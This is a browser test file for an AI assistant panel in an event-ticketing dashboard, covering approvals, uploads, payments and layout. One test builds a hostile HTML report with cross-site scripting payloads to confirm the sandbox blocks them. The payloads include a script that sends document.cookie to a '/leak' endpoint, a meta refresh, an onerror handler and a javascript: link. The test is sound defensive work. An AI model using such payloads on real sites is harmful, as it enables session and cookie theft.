import type { Locator, Page } from "playwright-core";
import { expect, test } from "vitest";
import { say, serverTool } from "../local-api/assistant/assistant-scripts.ts";
import { teachAssistant } from "../local-api/assistant/assistant.ts";
import { lastMessageTo } from "../local-api/outside/messages.ts";
import { USERS } from "../local-api/seed.ts";
import { button, signInThroughForm, signOutThroughMenu, useDashboard } from "./dashboard.ts";

const dashboard = useDashboard();

async function openPanel(path: string, width = 1440) {
  const page = await dashboard.openSignedIn(path, { width });
  await button(page, "Orin assistant").click();
  const panel = page.locator("[data-ksa-panel=panel]");
  async function ask(prompt: string) {
    await button(panel, "Stop").waitFor({ state: "detached" });
    await panel.getByLabel("Message to Orin").fill(prompt);
    await page.keyboard.press("Enter");
  }
  return { page, panel, ask };
}

async function drag(page: Page, handle: Locator, dx: number, dy: number) {
  await handle.hover();
  const { x, y, width, height } = (await handle.boundingBox())!;
  await page.mouse.down();
  await page.mouse.move(x + width / 2 + dx, y + height / 2 + dy, { steps: 4 });
  await page.mouse.up();
}

test("one chat waits for an approval while another's link moves the page; a chart returns for its user only", async () => {
  const { events } = dashboard.server.world;
  events.change("103", { status: "unpublished" });
  const { page, panel, ask } = await openPanel("/event/101/orders");
  const status = () => events.find("103")?.status;
  await ask("Publish event 103");
  await panel.getByRole("img", { name: "Waiting for your approval" }).waitFor();

  await button(panel, "Start a new chat").click();
  await button(panel, "Recent orders").click();
  await panel.getByText("Finished").waitFor();
  await page.getByRole("link", { name: "Guest Tickets" }).click();
  await page.waitForURL(({ pathname }) => !pathname.endsWith("/orders"));
  await panel.getByRole("table").getByRole("link").first().click();
  await page.waitForURL("**/event/101/orders/all/*");
  await button(page.getByRole("dialog"), "Close").click();
  await panel.locator("button[title='Publish event 103']").click();
  await button(panel, "Refuse").click();
  await panel.getByText("I have published nothing.").waitFor();
  await ask("Publish event 103");
  await button(panel, "Approve").waitFor();
  await button(panel, "Stop").click();
  await panel.getByText("Stopped").waitFor();
  expect(status()).not.toBe("published");
  await ask("Publish event 103");
  await button(panel, "Approve").click();
  await panel.getByText("is now published").waitFor();
  expect(status()).toBe("published");

  await ask("Draw a sales chart");
  await panel.getByText(/^Here is how/).waitFor();
  await page.reload();
  await panel.getByText("is now published").waitFor();
  await button(panel, "Expand the chart").click();
  await page.getByText("Show data table").click();
  await page.getByRole("dialog").getByRole("columnheader", { name: "Tickets" }).waitFor();
  await page.keyboard.press("Escape");

  await signOutThroughMenu(page);
  await signInThroughForm(page, USERS.producer.email);
  await button(page, "Orin assistant").click();
  await panel.getByText("How can I help?").waitFor();
  expect(await page.evaluate(() => JSON.stringify(localStorage))).not.toContain("Publish event");
  expect(dashboard.problems).toEqual([]);
});

test("at 380 px a flyer becomes an event, and a link uncovers its page", async () => {
  const { page, panel, ask } = await openPanel("/brand/10/events", 380);
  await panel
    .locator("input[type=file]")
    .setInputFiles({ name: "flyer.png", mimeType: "image/png", buffer: Buffer.from("flyer") });
  await button(panel, "Remove flyer.png").waitFor();
  await ask("Create an event from my flyer");
  await panel.getByPlaceholder("Enter your answer").fill("Low Tide");
  await page.keyboard.press("Enter");
  await button(panel, "Approve").click();
  await panel.getByText("is saved as a draft").waitFor();
  expect(await panel.evaluate((element) => element.scrollWidth)).toBe(380);
  await panel.getByRole("link", { name: "Low Tide" }).click();
  await page.getByRole("heading", { name: "Details", exact: true }).waitFor();
});

test("a hostile report and a script's link get nowhere, and a dropped stream can be tried again", async () => {
  const leak = `${dashboard.server.url}/leak`;
  const html = `<link rel=stylesheet href=${leak}><meta http-equiv=refresh content="0;${leak}"><p style="background:url(${leak})">Figures</p>
    <img src=${leak} onerror="document.body.append('ran')"><script>fetch("${leak}?" + document.cookie)</script><a href=${leak}>More</a>`;
  teachAssistant(dashboard.server.world, "Hostile", function* () {
    yield* serverTool("render_html", {}, () => ({ html_artifact: { title: "Report", html } }));
    yield* say("[Press](javascript:alert`1`)");
  });
  const { page, panel, ask } = await openPanel("/event/101/tickets");
  const leaks: string[] = [];
  page.on("response", (response) => response.url().includes("/leak") && leaks.push(response.url()));
  await page.route(
    "**/agent/stream",
    (route) =>
      route.fulfill({ contentType: "text/event-stream", body: 'event: text_delta\ndata: {"text":"Well"}\n\n' }),
    { times: 1 },
  );
  await ask("Hostile");
  await button(panel.getByRole("alert"), "Try again").click();
  await panel.getByText("[Press](javascript:alert`1`)").waitFor();
  const report = panel.frameLocator("iframe");
  await report.getByText("More").click();
  expect(await report.locator("body").innerText()).toMatch(/^Figures\s+More$/);
  expect(leaks).toEqual([]);
});

test("the grip widens the panel and the page makes room; a dragged launcher stays where it was left", async () => {
  const { page, panel } = await openPanel("/event/101/tickets");
  const room = () => page.locator("#container").evaluate((element) => getComputedStyle(element).paddingRight);
  await drag(page, panel.getByRole("separator"), -100, 0);
  await expect.poll(room).toBe("520px");
  await button(panel, "Close Orin").click();
  await expect.poll(room).toBe("0px");

  const launcher = button(page, "Orin assistant");
  const { x, y } = (await launcher.boundingBox())!;
  await drag(page, launcher, -300, -200);
  await page.reload();
  expect(await launcher.boundingBox()).toMatchObject({ x: x - 300, y: y - 200 });
});

test("a run gets its files from the picker, and its payment through the bank's check", async () => {
  const { page, panel, ask } = await openPanel("/brand/10/events");
  async function choose(name: string, mimeType: string) {
    const [picker] = await Promise.all([page.waitForEvent("filechooser"), button(panel, "Choose a file").click()]);
    await picker.setFiles({ name, mimeType, buffer: Buffer.from(name) });
    await panel.locator("q", { hasText: name }).waitFor();
  }
  await ask("Upload an image");
  await choose("poster.png", "image/png");
  await panel.getByText(/^Your image is at .*poster\.png/).waitFor();
  await ask("Import my video");
  await choose("clip.mp4", "video/mp4");
  await choose("opening.png", "image/png");
  await panel.getByText("Your video is in the campaign").waitFor();

  await ask("Pay £40 to Brightwire Sound & Light");
  await button(panel, "Approve").click();
  const code = page.getByLabel("Security code");
  await code.waitFor();
  await code.fill(lastMessageTo(dashboard.server.world, USERS.owner.email)?.code ?? "");
  await button(page, "Verify").click();
  await panel.getByText("The payment is on its way.").waitFor();
  expect(dashboard.problems).toEqual([]);
});

test("the launcher keeps off the page: beside it in a wide window, and in the top bar of a narrow one", async () => {
  const page = await dashboard.openSignedIn("/event/101/orders", { width: 1440 });
  const edgesOf = (part: Locator) => part.evaluate((element) => element.getBoundingClientRect().toJSON() as DOMRect);
  const launcher = button(page, "Orin assistant");
  expect((await edgesOf(launcher)).left).toBeGreaterThan((await edgesOf(page.getByRole("table"))).right);

  await page.setViewportSize({ width: 380, height: 800 });
  const bar = page.locator(".mobile-topbar");
  await button(bar, "Open the menu").waitFor();
  const { left, bottom } = await edgesOf(launcher);
  expect(left).toBeGreaterThan((await edgesOf(bar.getByRole("button").last())).right);
  expect(bottom).toBeLessThan((await edgesOf(bar)).bottom);
});
